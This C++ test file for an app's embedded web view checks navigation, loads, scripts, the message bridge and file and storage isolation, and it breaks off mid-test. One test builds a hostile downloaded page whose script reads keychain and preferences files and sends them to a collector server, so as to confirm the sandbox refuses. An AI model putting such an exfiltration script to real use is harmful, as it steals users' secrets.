// The web view on the live engine keeps the promises it makes on the recording
// one: the delegate decides every navigation (the page's own included) with its
// type, and a refused one never loads; loads report start, then finish or
// failure; scripts answer synchronously, and what the page raises or logs is
// recorded; script objects and the message bridge work from the page; the
// user agent, the history and data loads hold; pages read the app's files only.

#include <algorithm>
#include <chrono>
#include <filesystem>
#include <functional>
#include <map>
#include <memory>
#include <string>
#include <vector>

#include <gtest/gtest.h>

#include "LiveEngineTest.h"
#include "platform/core/Log.h"
#include "platform/core/Recorder.h"
#include "platform/core/Sandbox.h"
#include "platform/core/Settings.h"
#include "platform/net/Url.h"
#include "platform/services/Keychain.h"
#include "platform/ui/LiveWebEngine.h"
#include "platform/ui/ScreenPicture.h"
#include "platform/ui/WebView.h"
#include "platform/ui/WebViewMessageBridge.h"
#include "platform/ui/Window.h"
#include "support/LoopbackServer.h"
#include "support/ScratchEnvironment.h"
#include "support/TempFiles.h"
#include "support/TestCertificates.h"

namespace tovimar::test {
namespace {

namespace fs = std::filesystem;
using namespace platform::ui;
using Log = std::vector<std::string>;

struct LoggingDelegate : WebViewDelegate {
    Log log;
    std::function<bool(const URLRequest&)> decide;
    bool shouldStartLoadWithRequest(WebView&, const URLRequest& r, NavigationType t) override {
        log.push_back(std::string("should ") + navigationTypeName(t) + " " + r.urlString);
        return decide ? decide(r) : true;
    }
    void webViewDidStartLoad(WebView& w) override { log.push_back("start " + w.currentUrl()); }
    void webViewDidFinishLoad(WebView& w) override { log.push_back("finish " + w.currentUrl()); }
    void webViewDidFailLoadWithError(WebView&, const Error& e) override {
        log.push_back("fail " + std::to_string(e.code) + " " + e.failingUrl);
    }
};

class LiveWeb : public LiveEngineTest {
protected:
    using LiveEngineTest::LiveEngineTest;

    void SetUp() override {
        LiveEngineTest::SetUp();
        if (HasFatalFailure()) return;
        web = std::make_shared<WebView>(Rect(0, 0, 320, 480));
        web->setDelegate(delegate);
    }

    // Loads a page of the bundle and waits until it is shown.
    void show(const std::string& url) {
        ASSERT_TRUE(load(*web, url));
        settle();
        ASSERT_EQ(web->currentUrl(), url);
    }

    std::shared_ptr<LoggingDelegate> delegate = std::make_shared<LoggingDelegate>();
    std::shared_ptr<WebView> web;
};

// Tests that hold a server's answer back run on the real clock: on the virtual
// one the run loop waits for the engine's load before it goes on.
class LiveWebRealTime : public LiveWeb {
protected:
    LiveWebRealTime() : LiveWeb(platform::RunLoop::ClockKind::Real) {}
};

// The debug log's lines are kept while it lives, for the test to read.
struct LogCapture {
    LogCapture() {
        platform::Log::capture(true);
        platform::Log::clearCaptured();
    }
    ~LogCapture() { platform::Log::capture(false); }
    // Whether a line with `later` follows the first line with `first`.
    static bool logged(const std::string& first, const std::string& later) {
        const auto lines = platform::Log::captured();
        auto has = [](const std::string& text) {
            return [&text](const std::string& line) { return line.find(text) != std::string::npos; };
        };
        auto at = std::find_if(lines.begin(), lines.end(), has(first));
        return at != lines.end() && std::any_of(std::next(at), lines.end(), has(later));
    }
};

TEST_F(LiveWeb, LoadsAskFirstThenStartAndFinishOrFail) {
    std::string page = writePage("www/index.html", "<html><body>Home</body></html>");
    show(page);
    EXPECT_EQ(delegate->log, (Log{"should Other " + page, "start " + page, "finish " + page}));
    EXPECT_EQ(events("load"), Log{"WebView: " + page});

    struct Case {
        std::string url;
        int code;
    };
    TempDir outside("tovimar-outside");
    writeFile(outside.path() / "secret.html", "secret");
    for (const Case& c : {Case{bundleUrl("www/missing.html"), url_error::FileDoesNotExist},
                          Case{platform::Url::fileUrl((outside.path() / "secret.html").string()).absoluteString(),
                               url_error::NoPermissionsToReadFile}}) {
        SCOPED_TRACE(c.url);
        delegate->log.clear();
        web->loadRequest(URLRequest::withString(c.url));
        ASSERT_TRUE(waitFor([&] { return !web->isLoading(); }));
        settle();
        EXPECT_EQ(delegate->log, (Log{"should Other " + c.url, "start " + c.url,
                                      "fail " + std::to_string(c.code) + " " + c.url}));
        EXPECT_EQ(web->currentUrl(), page);  // the page shown stays
    }

    // A refused load never starts.
    delegate->log.clear();
    delegate->decide = [](const URLRequest&) { return false; };
    web->loadRequest(URLRequest::withString(bundleUrl("www/index.html?again")));
    settle();
    EXPECT_EQ(delegate->log, Log{"should Other " + bundleUrl("www/index.html?again")});
    EXPECT_EQ(web->currentUrl(), page);
}

TEST_F(LiveWeb, TheDelegateDecidesWhatThePageStartsWithItsType) {
    std::string page = writePage("www/index.html", R"(<html><body>
        <a id="torch" href="torch:on">Torch</a>
        <form id="form" method="post" action="formcmd:send"><input name="a" value="b"></form>
        </body></html>)");
    show(page);
    // Only the app's own page loads; every command is refused, as the router does.
    delegate->decide = [&](const URLRequest& r) { return r.urlString == page; };

    struct Case {
        const char* what;
        std::string expected;
    };
    for (const Case& c : {Case{"click #torch", "should LinkClicked torch:on"},
                          Case{"document.getElementById('form').submit()", "should FormSubmitted formcmd:send"},
                          Case{"location.href = 'scriptcmd:go'", "should Other scriptcmd:go"},
                          Case{"var f = document.createElement('iframe'); f.src = 'framecmd:load'; "
                               "document.body.appendChild(f);",
                               "should Other framecmd:load"}}) {
        SCOPED_TRACE(c.what);
        delegate->log.clear();
        std::string what = c.what;
        if (what.rfind("click ", 0) == 0)
            EXPECT_TRUE(web->clickElement(what.substr(6)));
        else
            EXPECT_FALSE(web->runPageScript(what).error);
        settle();
        EXPECT_EQ(delegate->log, Log{c.expected});
        ASSERT_FALSE(web->pageNavigations().empty());
        EXPECT_FALSE(web->pageNavigations().back().allowed);
        EXPECT_EQ(web->currentUrl(), page);
        EXPECT_FALSE(web->isLoading());
    }
    EXPECT_EQ(events("load").size(), 1u);
    EXPECT_FALSE(web->clickElement("#nothing-here"));
}

TEST_F(LiveWeb, ANavigationThePageStartsAndTheDelegateAllowsLoadsAndGoesIntoTheHistory) {
    std::string first = writePage("www/a.html", "<a id='next' href='b.html'>next</a>");
    std::string second = writePage("www/b.html", "<p>second</p>");
    show(first);
    delegate->log.clear();
    EXPECT_TRUE(web->clickElement("#next"));
    ASSERT_TRUE(waitFor([&] { return web->currentUrl() == second && !web->isLoading(); }));
    settle();
    EXPECT_EQ(delegate->log, (Log{"should LinkClicked " + second, "start " + second, "finish " + second}));
    EXPECT_TRUE(web->canGoBack());
    EXPECT_FALSE(web->canGoForward());

    delegate->log.clear();
    web->goBack();
    ASSERT_TRUE(waitFor([&] { return web->currentUrl() == first && !web->isLoading(); }));
    settle();
    EXPECT_EQ(delegate->log.front(), "should BackForward " + first);
    EXPECT_EQ(delegate->log.back(), "finish " + first);
    EXPECT_TRUE(web->canGoForward());
}

TEST_F(LiveWeb, RedirectsAreAskedAboutAndTheViewShowsWhereTheLoadEnded) {
    LoopbackServer server;
    ServerReply moved;
    moved.status = 302;
    moved.headers = {{"Location", server.url("/new")}};
    server.reply("/old", moved);
    ServerReply page;
    page.body = "<p>new</p>";
    page.contentType = "text/html";
    server.reply("/new", page);
    web->loadRequest(URLRequest::withString(server.url("/old")));
    ASSERT_TRUE(waitFor([&] { return !web->isLoading(); }));
    settle();
    EXPECT_EQ(delegate->log, (Log{"should Other " + server.url("/old"), "start " + server.url("/old"),
                                  "should Other " + server.url("/new"), "finish " + server.url("/new")}));
    EXPECT_EQ(web->request().urlString, server.url("/new"));

    // A refused redirect ends the load there.
    delegate->log.clear();
    delegate->decide = [&](const URLRequest& r) { return r.urlString != server.url("/new"); };
    web->loadRequest(URLRequest::withString(server.url("/old?again")));
    settle();
    EXPECT_EQ(delegate->log.at(1), "start " + server.url("/old?again"));
    EXPECT_EQ(delegate->log.at(2), "should Other " + server.url("/new"));
    EXPECT_EQ(events("load").size(), 1u);
}

// A move within the page shown (a fragment) loads nothing in the engine; the
// delegate still hears its start and finish, as for any other navigation, and
// the view is not left loading. The page's own history moves only the address.
TEST_F(LiveWeb, SameDocumentNavigationsStartAndFinish) {
    std::string page = writePage("www/index.html", "<a id='two' href='#two'>two</a><p id='part'>part</p>");
    show(page);
    struct Case {
        const char* what;
        std::function<void()> act;
        std::string asked;
        std::string url;
    };
    const Case cases[] = {
        {"the app's navigation", [&] { web->navigate(page + "#part"); }, "should LinkClicked ", page + "#part"},
        {"a link in the page", [&] { EXPECT_TRUE(web->clickElement("#two")); }, "should LinkClicked ", page + "#two"},
        {"the page's script", [&] { EXPECT_FALSE(web->runPageScript("location.hash = 'three'").error); },
         "should Other ", page + "#three"},
        {"back", [&] { web->goBack(); }, "should BackForward ", page + "#two"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        delegate->log.clear();
        c.act();
        ASSERT_TRUE(waitFor([&] { return !web->isLoading(); }));
        settle();
        EXPECT_EQ(delegate->log, (Log{c.asked + c.url, "start " + c.url, "finish " + c.url}));
        EXPECT_FALSE(web->isLoading());
        EXPECT_EQ(web->currentUrl(), c.url);
        EXPECT_EQ(events("load").back(), "WebView: " + c.url);
    }
    delegate->log.clear();
    EXPECT_FALSE(web->runPageScript("history.back()").error);
    ASSERT_TRUE(waitFor([&] { return web->currentUrl() == page + "#part"; }));
    settle();
    EXPECT_EQ(delegate->log, Log{});
    EXPECT_FALSE(web->isLoading());

    // The engine moves within the page before the delegate answers, and whatever
    // it answers: a refused move only changes the address.
    delegate->decide = [](const URLRequest&) { return false; };
    EXPECT_FALSE(web->runPageScript("location.hash = 'four'").error);
    ASSERT_TRUE(waitFor([&] { return web->currentUrl() == page + "#four"; }));
    settle();
    EXPECT_EQ(delegate->log, Log{"should Other " + page + "#four"});
    EXPECT_FALSE(web->isLoading());
    EXPECT_EQ(events("load").back(), "WebView: " + page + "#two");
}

// Every load the engine does not complete fails with its code, the page shown
// before staying; none looks like a finished blank page.
TEST_F(LiveWeb, LoadsTheEngineDoesNotCompleteFailWithTheirCodes) {
    std::string page = writePage("www/index.html", "<p>home</p>");
    show(page);
    TestCertificates certificates;
    LoopbackServer untrusted(certificates);
    struct Case {
        const char* what;
        std::string url;
        int code;
        std::string shownAfter;
    };
    const Case cases[] = {
        {"nothing listens", LoopbackServer::refusedUrl("/"), url_error::CannotConnectToHost, page},
        {"a certificate nobody vouches for", untrusted.url("/"), url_error::ServerCertificateUntrusted, page},
        // The engine puts a blank page in place of the one it refuses: that is what it shows after.
        {"a port the engine refuses", "http://127.0.0.1:1/", url_error::CannotConnectToHost, "about:blank"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        delegate->log.clear();
        web->loadRequest(URLRequest::withString(c.url));
        ASSERT_TRUE(waitFor([&] { return !web->isLoading(); }));
        settle();
        EXPECT_EQ(delegate->log,
                  (Log{"should Other " + c.url, "start " + c.url, "fail " + std::to_string(c.code) + " " + c.url}));
        EXPECT_EQ(web->currentUrl(), c.shownAfter);
    }
    EXPECT_EQ(events("load"), Log{"WebView: " + page});
}

// Views told to load in one turn end their loads, for the app, in the order
// they were asked for, whichever page process answers first: here the second
// view's page is in before the first view's server answers.
TEST_F(LiveWebRealTime, LoadsAskedForInOneTurnEndInTheOrderTheyWereAskedFor) {
    // The first load is held here as long as the test needs: on a loaded
    // machine the second page can take longer than the standard limit.
    scratch.env().settings().set(platform::ui::kLoadOrderKey, "86400");
    std::string second = writePage("www/second.html", "<p>second</p>");
    LoopbackServer server;
    server.hold("/slow");
    std::string slow = server.url("/slow");
    auto other = std::make_shared<WebView>(Rect(0, 0, 320, 480));
    other->setDelegate(delegate);
    delegate->log.clear();
    web->loadRequest(URLRequest::withString(slow));
    other->loadRequest(URLRequest::withString(second));
    ASSERT_TRUE(waitFor([&] { return server.heldCount("/slow") == 1; }));
    // The second page has loaded in its process (the engine reported its end
    // before it answers this); what the engine hands the run loop after it
    // comes after the end too.
    ASSERT_TRUE(waitFor(
        [&] { return other->runPageScript("document.readyState + location.protocol").value == "completefile:"; }));
    bool marked = false;
    scratch.loop().dispatchMain([&] { marked = true; });
    ASSERT_TRUE(waitFor([&] { return marked; }));
    EXPECT_EQ(delegate->log, (Log{"should Other " + slow, "should Other " + second, "start " + slow}));
    server.release("/slow");
    ASSERT_TRUE(waitFor([&] { return !web->isLoading() && !other->isLoading(); }));
    settle();
    EXPECT_EQ(delegate->log, (Log{"should Other " + slow, "should Other " + second, "start " + slow, "finish " + slow,
                                  "start " + second, "finish " + second}));
}

// A load cut short by a newer one fails as cancelled once the newer one has
// started; the newer one is asked about once.
TEST_F(LiveWebRealTime, ALoadCutShortFailsAsCancelledOnceTheNewerOneHasStarted) {
    std::string page = writePage("www/index.html", "<p>home</p>");
    LoopbackServer server;
    server.hold("/slow");
    std::string slow = server.url("/slow");
    delegate->log.clear();
    web->loadRequest(URLRequest::withString(slow));
    // The first load has reached the server and the delegate has heard it start
    // (on a busy machine the start may reach the view after the request left).
    ASSERT_TRUE(waitFor([&] {
        return server.heldCount("/slow") == 1 &&
               std::find(delegate->log.begin(), delegate->log.end(), "start " + slow) != delegate->log.end();
    }));
    web->loadRequest(URLRequest::withString(page));
    ASSERT_TRUE(waitFor([&] { return !web->isLoading(); }));
    settle();
    EXPECT_EQ(delegate->log, (Log{"should Other " + slow, "start " + slow, "should Other " + page, "start " + page,
                                  "fail " + std::to_string(url_error::Cancelled) + " " + slow, "finish " + page}));
}

// A stop ends everything the view has under way, and nothing of it reaches the
// app afterwards, whatever the engine still reports of it: the app's load the
// engine asks about only after the stop does not load (and the delegate is not
// asked again); the page's navigation the delegate allowed, stopped before it
// started, starts and ends unheard; one still waiting for the delegate when
// the stop comes is refused without asking it; the load under way ends
// unheard, and so does the page's navigation the engine has started whose
// start has not reached the view yet. A page loaded afterwards loads as any other.
TEST_F(LiveWebRealTime, AStopEndsEverythingUnderWayAndNothingOfItReachesTheApp) {
    std::string page = writePage("www/index.html", "<p>home</p>");
    std::string linked = writePage("www/linked.html", "<a id='go' href='index.html'>go</a>");
    LoopbackServer server;
    server.hold("/slow");
    LogCapture capture;
    // What the engine still says of the stopped work has come once the page
    // has answered a script asked for after the stop.
    auto afterTheStop = [&] {
        web->runPageScript("0");
        settle();
    };
    for (int round = 0; round < 3; ++round) {
        SCOPED_TRACE("round " + std::to_string(round));
        const std::string at = "?" + std::to_string(round);
        show(page);

        delegate->log.clear();
        std::string asked = server.url("/slow" + at + "-asked");
        web->loadRequest(URLRequest::withString(asked));
        web->stopLoading();
        afterTheStop();
        EXPECT_EQ(delegate->log, Log{"should Other " + asked});
        EXPECT_FALSE(web->isLoading());

        // The delegate's answer goes to the engine, and the stop comes on the
        // next turn, before anything the engine says after the answer.
        delegate->log.clear();
        std::string allowed = server.url("/slow" + at + "-allowed");
        delegate->decide = [&](const URLRequest& r) {
            if (r.urlString == allowed) scratch.loop().post([&] { web->stopLoading(); });
            return true;
        };
        EXPECT_FALSE(web->runPageScript("location.href = '" + allowed + "';").error);
        ASSERT_TRUE(waitFor([&] { return !delegate->log.empty(); }));
        afterTheStop();
        delegate->decide = nullptr;
        EXPECT_EQ(delegate->log, Log{"should Other " + allowed});
        EXPECT_FALSE(web->isLoading());

        // The stop comes in one task that waits, by the page's scripts (the
        // engine's events run meanwhile, and what they bring waits for the
        // next turn), until the request is at the server and the engine has
        // reported the navigation's start (its first load event, which names
        // the page it leaves): that start is on its way to the view.
        delegate->log.clear();
        const std::string path = "/slow-started-" + std::to_string(round);
        server.hold(path);
        std::string started = server.url(path);
        bool startedBeforeTheStop = false;
        delegate->decide = [&](const URLRequest& r) {
            if (r.urlString == started)
                scratch.loop().post([&] {
                    auto until = std::chrono::steady_clock::now() + std::chrono::seconds(20);
                    auto isStarted = [&] {
                        return server.heldCount(path) > 0 && LogCapture::logged("navigation " + started, "load event");
                    };
                    while (!(startedBeforeTheStop = isStarted()) && std::chrono::steady_clock::now() < until)
                        web->runPageScript("0");
                    web->stopLoading();
                });
            return true;
        };
        EXPECT_FALSE(web->runPageScript("location.href = '" + started + "';").error);
        ASSERT_TRUE(waitFor([&] { return !delegate->log.empty(); }));
        afterTheStop();
        delegate->decide = nullptr;
        EXPECT_TRUE(startedBeforeTheStop);
        EXPECT_EQ(delegate->log, Log{"should Other " + started});
        EXPECT_FALSE(web->isLoading());

        // A link's navigation is put to the engine's decision while the tap
        // runs: the decision waits for the view's turn when the stop comes.
        std::string waiting = server.url("/slow" + at + "-waiting");
        show(linked);
        delegate->log.clear();
        EXPECT_FALSE(web->runPageScript("document.getElementById('go').href = '" + waiting + "';").error);
        EXPECT_TRUE(web->clickElement("#go"));
        web->stopLoading();
        afterTheStop();
        EXPECT_EQ(delegate->log, Log{});
        EXPECT_FALSE(web->isLoading());

        delegate->log.clear();
        std::string underWay = server.url("/slow" + at + "-under-way");
        web->loadRequest(URLRequest::withString(underWay));
        ASSERT_TRUE(waitFor([&] {
            return server.heldCount("/slow") > 0 &&
                   std::find(delegate->log.begin(), delegate->log.end(), "start " + underWay) != delegate->log.end();
        }));
        web->stopLoading();
        afterTheStop();
        EXPECT_EQ(delegate->log, (Log{"should Other " + underWay, "start " + underWay}));
        EXPECT_FALSE(web->isLoading());
    }
    delegate->log.clear();
    show(page);
    EXPECT_EQ(delegate->log, (Log{"should Other " + page, "start " + page, "finish " + page}));
    EXPECT_EQ(events("load-failed"), Log{});
}

// The engine still asks about an app load stopped at once; that ask is refused,
// and the same address asked for again straight after loads as any other.
TEST_F(LiveWebRealTime, AnAddressStoppedAndAskedForAgainLoads) {
    std::string page = writePage("www/index.html", "<p>home</p>");
    LoopbackServer server;
    ServerReply again;
    again.body = "<p>again</p>";
    again.contentType = "text/html";
    server.reply("/again", again);
    for (int round = 0; round < 3; ++round) {
        SCOPED_TRACE("round " + std::to_string(round));
        show(page);
        std::string url = server.url("/again?" + std::to_string(round));
        web->loadRequest(URLRequest::withString(url));
        web->stopLoading();
        delegate->log.clear();
        web->loadRequest(URLRequest::withString(url));
        ASSERT_TRUE(waitFor([&] { return !web->isLoading(); }));
        settle();
        EXPECT_EQ(delegate->log, (Log{"should Other " + url, "start " + url, "finish " + url}));
    }
}

// The app's calls to a page that does not exist yet (its first load under way)
// wait for it and reach it once it has loaded, the same way every run.
TEST_F(LiveWebRealTime, PageCallsMadeBeforeTheFirstPageReachItOnceItHasLoaded) {
    LoopbackServer server;
    ServerReply start;
    start.body = "<script>function greet(who) { console.log('hello ' + who); }</script>";
    start.contentType = "text/html";
    server.reply("/start", start);
    server.hold("/start");
    web->setIdentifier("page");
    web->loadRequest(URLRequest::withString(server.url("/start")));
    ASSERT_TRUE(waitFor([&] { return server.heldCount("/start") == 1; }));
    EXPECT_EQ(web->stringByEvaluatingJavaScriptFromString("greet('early')"), "");
    server.release("/start");
    ASSERT_TRUE(waitFor([&] { return !web->isLoading(); }));
    settle();
    EXPECT_EQ(events("script-error"), Log{});
    EXPECT_EQ(events("console"), Log{"page: hello early"});
    EXPECT_EQ(events("call"), Log{"greet('early')"});
    // Once the page is there, calls answer at once.
    EXPECT_EQ(web->stringByEvaluatingJavaScriptFromString("greet('later'); 1 + 1"), "2");

    // A view with no load under way (the one that asks for the user agent) answers at once.
    WebView bare(Rect(0, 0, 10, 10));
    EXPECT_EQ(bare.stringByEvaluatingJavaScriptFromString("navigator.userAgent"), deviceUserAgent());
}

// The page has the view's new size once the size is set: a script or a picture
// right after a turn sees it.
TEST_F(LiveWeb, ThePageHasTheNewSizeAsSoonAsTheViewHasIt) {
    show(writePage("www/index.html", "<p>turns</p>"));
    for (const Rect& frame : {Rect(0, 0, 480, 320), Rect(0, 0, 320, 480), Rect(10, 20, 200, 100)}) {
        std::string size =
            std::to_string(static_cast<int>(frame.width())) + "x" + std::to_string(static_cast<int>(frame.height()));
        SCOPED_TRACE(size);
        web->setFrame(frame);
        EXPECT_EQ(web->runPageScript("innerWidth + 'x' + innerHeight").value, size);
        auto picture = pagePicture(*web);
        ASSERT_TRUE(picture);
        EXPECT_EQ(std::to_string(picture->width) + "x" + std::to_string(picture->height), size);
    }
}

TEST_F(LiveWeb, ScriptsAnswerAtOnceAndWhatThePageRaisesOrLogsIsRecorded) {
    show(writePage("www/index.html", "<script>function twice(x) { return x + x; }</script>"));
    web->setIdentifier("page");
    EXPECT_EQ(web->stringByEvaluatingJavaScriptFromString("twice('ab')"), "abab");
    EXPECT_EQ(web->stringByEvaluatingJavaScriptFromString("document.documentElement.scrollWidth"), "320");
    EXPECT_EQ(web->stringByEvaluatingJavaScriptFromString("undefined"), "");
    EXPECT_EQ(web->stringByEvaluatingJavaScriptFromString("missing()"), "");
    EXPECT_EQ(web->stringByEvaluatingJavaScriptFromString("var x = ;"), "");
    web->stringByEvaluatingJavaScriptFromString("console.log('hello', 3, {a: 1})");
    web->stringByEvaluatingJavaScriptFromString("setTimeout(function () { later.go(); }, 0)");
    settle();
    Log errors = events("script-error");
    ASSERT_EQ(errors.size(), 3u) << ::testing::PrintToString(errors);
    EXPECT_EQ(errors[0], "page: missing(): ReferenceError: Can't find variable: missing");
    EXPECT_EQ(errors[1].rfind("page: var x = ;: SyntaxError", 0), 0u) << errors[1];
    EXPECT_EQ(errors[2].rfind("page: ReferenceError: Can't find variable: later", 0), 0u) << errors[2];
    EXPECT_EQ(events("console"), Log{"page: hello 3 {\"a\":1}"});
    EXPECT_EQ(web->runPageScript("navigator.userAgent").value, deviceUserAgent());

    // A page's dialogs are answered at once and told as console lines.
    EXPECT_EQ(web->runPageScript("alert('hi'); confirm('sure?')").value, "false");
    settle();
    EXPECT_EQ(events("console").back(), "page: confirm: sure?");
}

TEST_F(LiveWeb, ScriptObjectsAndTheMessageBridgeAreReachedFromThePage) {
    show(writePage("www/index.html", "<p>checkout</p>"));
    std::vector<std::optional<std::string>> results;
    web->setScriptObject("PayU", {{"onPayuSuccess", [&](const std::optional<std::string>& a) { results.push_back(a); }}});
    // A call from inside the app's own evaluation is made before the evaluation returns.
    web->stringByEvaluatingJavaScriptFromString("PayU.onPayuSuccess('{\"status\":\"failure\"}'); PayU.onPayuSuccess()");
    EXPECT_EQ(results, (std::vector<std::optional<std::string>>{"{\"status\":\"failure\"}", std::nullopt}));

    // A call the page makes by itself comes on a later turn.
    web->runPageScript("setTimeout(function () { PayU.onPayuSuccess({status: 'ok'}); }, 0)");
    settle();
    ASSERT_EQ(results.size(), 3u);
    EXPECT_EQ(results[2], "{\"status\":\"ok\"}");

    std::vector<std::optional<std::string>> messages;
    auto bridge = WebViewMessageBridge::bridgeForWebView(
        web, delegate, [&](const std::optional<std::string>& m, const WebViewMessageBridge::Reply& reply) {
            messages.push_back(m);
            if (m) reply("received");
        });
    web->runPageScript("tovimarMessageBridge.send('hello', function (r) { console.log('reply ' + r); });"
                       "tovimarMessageBridge.send();");
    settle();
    EXPECT_EQ(messages, (std::vector<std::optional<std::string>>{"hello", std::nullopt}));
    EXPECT_EQ(events("bridge-reply"), Log{"received"});
    EXPECT_EQ(events("console"), Log{"WebView: reply received"});
    EXPECT_TRUE(web->sendBridgeMessage(std::string("from the host")));
    settle();
    EXPECT_EQ(messages.back(), "from the host");

    // The next page starts without the binding.
    show(writePage("www/next.html", "<p>next</p>"));
    EXPECT_FALSE(web->hasScriptObject("PayU"));
    EXPECT_EQ(web->runPageScript("typeof PayU").value, "undefined");
}

TEST_F(LiveWeb, DataLoadsShowTheirTextAtTheirBaseAddress) {
    writeFile(scratch.bundle() / "www/style.css", "p { width: 1000px; }");
    std::string base = bundleUrl("www/");
    web->loadData("<link rel='stylesheet' href='style.css'><p>wide</p><a id='l' href='next.html'>x</a>", "text/html",
                  "UTF-8", platform::Url::parse(base));
    ASSERT_TRUE(waitFor([&] { return !web->isLoading(); }));
    settle();
    EXPECT_EQ(delegate->log.front(), "should Other " + base);
    EXPECT_EQ(web->currentUrl(), base);
    EXPECT_EQ(web->content(), "<link rel='stylesheet' href='style.css'><p>wide</p><a id='l' href='next.html'>x</a>");
    EXPECT_EQ(web->runPageScript("document.getElementById('l').href").value, bundleUrl("www/next.html"));
    EXPECT_EQ(web->runPageScript("document.documentElement.scrollWidth > 320").value, "true");

    // HTML without a base address is about:blank; a site it leads to is what the view
    // shows then, without the app's text (what the website sender rule reads).
    web->loadHTMLString("<p>code page</p>");
    ASSERT_TRUE(waitFor([&] { return !web->isLoading(); }));
    settle();
    EXPECT_EQ(web->currentUrl(), "about:blank");
    EXPECT_EQ(web->content(), "<p>code page</p>");
    LoopbackServer site;
    web->runPageScript("location.href = '" + site.url("/elsewhere") + "'");
    ASSERT_TRUE(waitFor([&] { return web->currentUrl() == site.url("/elsewhere") && !web->isLoading(); }));
    EXPECT_EQ(web->content(), "");
}

// A page reads the files of its own trust only: a page of the bundle's pages
// folder that folder; a page the user keeps in Documents its own folder and
// below, a chapter of an unpacked book its book; none reads the stores, the
// preferences, the keychain or the temporary files, nor a file outside the
// app's folders. A downloaded page that reads the keychain and the defaults
// and sends them out is what showed the fault.
TEST_F(LiveWeb, APageReadsTheFilesOfItsOwnTrustOnly) {
    const auto& sandbox = scratch.env().sandbox();
    TempDir outside("tovimar-outside");
    auto put = [](const fs::path& path, const std::string& text) {
        writeFile(path, text);
        return platform::Url::fileUrl(path.string()).absoluteString();
    };
    // A file in each place a page might reach for.
    std::map<std::string, std::string> files;  // address -> text
    auto file = [&](const fs::path& path, const std::string& text) {
        std::string address = put(path, text);
        files[address] = text;
        return address;
    };
    const fs::path downloads = sandbox.documents() / "Downloads";
    const std::string pages = file(scratch.bundle() / "www/data.txt", "pages");
    file(scratch.bundle() / "notes.txt", "bundle root");
    const std::string keychain = file(platform::Keychain::shared().file(), "keychain secret");
    const std::string defaults = file(sandbox.preferences() / "defaults.json", "defaults secret");
    file(sandbox.caches() / "cached.txt", "cache");
    file(sandbox.tmp() / "picked.txt", "picked");
    const std::string own = file(downloads / "page/own.txt", "own");
    const std::string below = file(downloads / "page/below/deeper.txt", "below");
    file(downloads / "beside.txt", "beside");
    const std::string picture = file(downloads / "book/OEBPS/Images/picture.txt", "picture");
    file(outside.path() / "secret.txt", "elsewhere");
    // Addresses that climb out of a page's folder.
    files[bundleUrl("www/../notes.txt")] = "bundle root";
    files[bundleUrl("www/../../") + outside.path().filename().string() + "/secret.txt"] = "elsewhere";
    writeFile(downloads / "book/META-INF/container.xml", "<container/>");

    LoopbackServer collector;
    const std::string readScript =
        "function read(url) { var x = new XMLHttpRequest(); try { x.open('GET', url, false); x.send(); } "
        "catch (e) {} return x.responseText ? 'read ' + x.responseText : 'refused'; }";
    const std::string sendOut = "new Image().src = '" + collector.url("/collect") +
                                "?keychain=' + encodeURIComponent(read('" + keychain +
                                "')) + '&defaults=' + encodeURIComponent(read('" + defaults + "'));";
    const std::string downloaded = put(downloads / "page/offer.html", "<script>" + readScript + sendOut + "</script>");
    const std::string chapter = put(downloads / "book/OEBPS/Text/one.xhtml",
                                    "<html xmlns='http://www.w3.org/1999/xhtml'><body><p>chapter</p></body></html>");

    struct Case {
        std::string page;
        std::vector<std::string> readable;
    };
    for (const Case& c : {Case{writePage("www/index.html", "<p>app</p>"), {pages}}, Case{downloaded, {own, below}},
                          Case{chapter, {picture}}}) {
        SCOPED_TRACE(c.page);
        show(c.page);
        web->runPageScript(readScript);
        for (const auto& [address, text] : files) {
            bool readable = std::find(c.readable.begin(), c.readable.end(), address) != c.readable.end();
            EXPECT_EQ(web->runPageScript("read('" + address + "')").value, readable ? "read " + text : "refused")
                << address;
        }
    }
    // The downloaded page sent what it read: nothing.
    ASSERT_TRUE(collector.waitForRequests(1));
    EXPECT_EQ(collector.requestsTo("/collect").at(0).query, "keychain=refused&defaults=refused");

    // Nor does the view show the keychain when a page goes there: the load fails.
    delegate->log.clear();
    web->runPageScript("location.href = '" + keychain + "'");
    settle();
    ASSERT_TRUE(waitFor([&] { return !web->isLoading(); }));
    EXPECT_EQ(delegate->log.back(), "fail " + std::to_string(url_error::NoPermissionsToReadFile) + " " + keychain);
    EXPECT_NE(web->currentUrl(), keychain);
    EXPECT_EQ(web->runPageScript("document.documentElement.textContent.indexOf('secret')").value, "-1");
}

// Web storage (local and session storage, IndexedDB, cookies) is kept by
// trust: the app's pages, the pages the user keeps in Documents, each book,
// the app's own pages given as text (its code pages).
// A page from outside the bundle sees none of the bundle pages' values, and
// what it writes never reaches them, in the same view or in another. A page
// downloaded into Documents that read the app page's stored values and wrote
// its own, which the app page then read back as its own, showed the fault.
TEST_F(LiveWeb, EachTrustKeepsItsOwnWebStorage) {
    const fs::path documents = scratch.env().sandbox().documents();
    auto page = [](const fs::path& path) {
        writeFile(path, "<html><body><p>page</p></body></html>");
        return platform::Url::fileUrl(path.string()).absoluteString();
    };
    writeFile(documents / "Downloads/bookA/META-INF/container.xml", "<container/>");
    writeFile(documents / "Downloads/bookB/META-INF/container.xml", "<container/>");
    const std::string app = page(scratch.bundle() / "www/index.html");
    const std::string appOther = page(scratch.bundle() / "www/other.html");
    const std::string download = page(documents / "Downloads/page/offer.html");
    const std::string downloadOther = page(documents / "elsewhere/two.html");
    const std::string chapterA = page(documents / "Downloads/bookA/OEBPS/one.html");
    const std::string chapterB = page(documents / "Downloads/bookB/OEBPS/one.html");

    // The name the values are kept under: one of this run's own, since the
    // engine's storage lasts as long as the process (other runs of this test
    // in it keep theirs).
    static int runs = 0;
    const std::string key = "trust" + std::to_string(++runs);
    // The page's values as "local|session|indexeddb|cookie" ("-" for none), read once IndexedDB answered.
    auto seen = [&](WebView& view) {
        view.runPageScript(
            "window.key = '" + key +
            "';"
            "window.idb = function (run) { var r = indexedDB.open(key);"
            "  r.onupgradeneeded = function () { r.result.createObjectStore('s'); };"
            "  r.onsuccess = function () { run(r.result.transaction('s', 'readwrite').objectStore('s')); };"
            "  r.onerror = function () { window.stored = 'error'; }; };"
            "window.stored = undefined;"
            "idb(function (s) { var g = s.get(key); g.onsuccess = function () { "
            "window.stored = g.result || '-'; }; });");
        EXPECT_TRUE(waitFor([&] { return view.runPageScript("window.stored !== undefined").value == "true"; }));
        return view
            .runPageScript(
